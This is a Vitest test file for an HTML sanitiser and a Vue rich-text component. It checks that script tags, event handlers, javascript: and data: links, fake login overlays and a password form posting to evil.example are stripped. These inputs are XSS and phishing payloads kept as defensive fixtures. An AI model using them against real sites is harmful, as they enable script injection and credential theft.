// @vitest-environment jsdom
// A real HTML parser: the sanitiser walks the tree while it removes nodes.
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import KpRichText from './kp-rich-text.vue'
import { sanitizeHtml } from './sanitize'

describe('sanitizeHtml', () => {
  it.each([
    ['script element', '<p>a</p><script>alert(1)</script>', /<script/i],
    ['style element', '<style>body{display:none}</style><p>a</p>', /<style/i],
    ['iframe', '<iframe src="https://x.example"></iframe><p>a</p>', /<iframe/i],
    ['event handler', '<img src="https://x.example/a.png" onerror="alert(1)">', /onerror/i],
    ['handler on any element', '<div onclick="steal()">a</div>', /onclick/i],
    ['javascript: link', '<a href="javascript:alert(1)">go</a>', /javascript/i],
    ['obfuscated javascript: link', '<a href="java\tscript:alert(1)">go</a>', /script:/i],
    ['upper-case scheme', '<a href="JAVASCRIPT:alert(1)">go</a>', /javascript/i],
    ['svg with script', '<svg><script>alert(1)</script></svg>', /<script/i],
    ['data: html in a link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', /data:text/i],
    ['data: html in a picture', '<img src="data:text/html;base64,PHNjcmlwdD4=">', /data:text/i],
    ['address on another host without a scheme', '<img src="//evil.example/a.png">', /evil/i],
    [
      'full-screen overlay',
      '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:9999;background:#fff">假登录</div>',
      /position|z-index|\btop:|\bleft:|\bright:|\bbottom:/i,
    ],
    ['content lifted by a transform', '<p style="transform: translateY(-400px)">x</p>', /transform/i],
    [
      'content lifted by a negative margin',
      '<p style="margin-top: -800px; float: left">x</p>',
      /margin|float/i,
    ],
    ['borrowed overlay class of the app', '<div class="van-overlay qn-layer">x</div>', /van-|qn-/],
    [
      'form posting to another site',
      '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password">' +
        '<select><option>1</option></select><textarea>t</textarea><button formaction="https://evil.example">提交</button></form>',
      /<form|<input|<select|<textarea|<button|evil/i,
    ],
  ])('removes a %s', (_what, html, bad) => {
    expect(sanitizeHtml(html)).not.toMatch(bad)
  })

  it('keeps text, web and inline-picture addresses', () => {
    const html =
      '<p>正文<a href="https://example.com/x">链接</a></p><img src="http://img.example/a.png">' +
      '<img src="data:image/png;base64,AAAA"><img src="/img/seed/logo-1.svg">'
    const out = sanitizeHtml(html)
    expect(out).toContain('src="/img/seed/logo-1.svg"')
    expect(out).toContain('href="https://example.com/x"')
    expect(out).toContain('src="http://img.example/a.png"')
    expect(out).toContain('src="data:image/png;base64,AAAA"')
    expect(out).toContain('正文')
  })

  it('keeps colour, font, text, spacing, size and border styles and the text of removed controls', () => {
    const out = sanitizeHtml(
      '<p style="color: red; font-size: 16px; text-align: center; margin: 4px 0px; padding: 2px; ' +
        'width: 50%; border: 1px solid blue; position: absolute">正文</p><form><label>姓名</label></form>',
    )
    const p = new DOMParser().parseFromString(out, 'text/html').querySelector('p')!
    expect(p.style.color).toBe('red')
    expect(p.style.fontSize).toBe('16px')
    expect(p.style.textAlign).toBe('center')
    expect(p.style.marginTop).toBe('4px')
    expect(p.style.paddingLeft).toBe('2px')
    expect(p.style.width).toBe('50%')
    expect(p.style.borderTopStyle).toBe('solid')
    expect(p.style.position).toBe('')
    expect(out).toContain('姓名')
  })

  it('gives nothing for no value', () => {
    expect(sanitizeHtml(undefined)).toBe('')
    expect(sanitizeHtml(null)).toBe('')
  })
})

describe('kp-rich-text', () => {
  it('renders the safe form with the style map, forced rules over inline styles', async () => {
    const w = mount(KpRichText, {
      props: {
        nodes:
          '<p style="line-height: 3">a</p><p>b</p><img src="https://x.example/a.png" onerror="alert(1)">' +
          '<img style="width: 20px" src="https://x.example/b.png"><script>window.bad = 1</script>',
      },
    })
    await w.vm.$nextTick()
    const [p1, p2] = w.findAll('p')
    expect(p1.attributes('style')).toContain('line-height: 3')
    expect(p2.attributes('style')).toContain('line-height: 1.5')
    const [plain, sized] = w.findAll('img')
    expect(plain.attributes('onerror')).toBeUndefined()
    expect(plain.attributes('style')).toContain('width: 100% !important')
    expect(sized.attributes('style')).toContain('width: auto !important')
    expect(w.find('script').exists()).toBe(false)
    expect(w.attributes('style')).toContain('box-sizing: border-box')
  })

  it('redraws when the text changes', async () => {
    const w = mount(KpRichText, { props: { nodes: '<p>old</p>' } })
    await w.setProps({ nodes: '<p>new</p><a href="javascript:alert(1)">x</a>' })
    expect(w.text()).toBe('newx')
    expect(w.find('a').attributes('href')).toBeUndefined()
  })
})
